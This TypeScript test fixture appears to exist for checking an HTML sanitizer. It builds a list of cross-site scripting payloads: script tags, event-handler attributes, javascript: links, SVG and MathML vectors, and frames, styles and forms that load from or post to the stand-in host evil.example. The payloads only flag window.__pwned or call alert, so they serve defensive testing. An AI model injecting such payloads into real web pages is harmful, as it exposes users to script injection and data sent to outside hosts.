// Service HTML written to attack the page: scripts, event handlers, javascript: links, frames, SVG and MathML,
// styles and forms that load or post to a foreign host. `mark` tells which text a hit came from.
export const FOREIGN = 'evil.example';

export const hostile = (mark: number, text: string) =>
  [
    `<p>${text}</p>`,
    `<script>window.__pwned = ${mark}; alert(${mark})</script>`,
    `<img src="x" onerror="window.__pwned = ${mark}; alert(${mark})">`,
    `<a href="javascript:window.__pwned=${mark}">link ${mark}</a>`,
    `<iframe src="https://${FOREIGN}/frame${mark}"></iframe>`,
    `<svg onload="window.__pwned=${mark}"><script>window.__pwned=${mark}</script></svg>`,
    `<math><mi xlink:href="javascript:window.__pwned=${mark}">m</mi></math>`,
    `<div style="background-image:url(https://${FOREIGN}/bg${mark}.png)">styled ${mark}</div>`,
    `<img srcset="https://${FOREIGN}/set${mark}.png 1x" src="data:image/svg+xml,<svg onload=alert(1)>">`,
    `<form action="https://${FOREIGN}/post"><input name="q" autofocus onfocus="window.__pwned=${mark}"></form>`,
    `<object data="https://${FOREIGN}/obj${mark}"></object>`,
    `<link rel="stylesheet" href="https://${FOREIGN}/sheet${mark}.css">`,
    `<p onclick="window.__pwned=${mark}">tap ${mark}</p>`,
  ].join('');
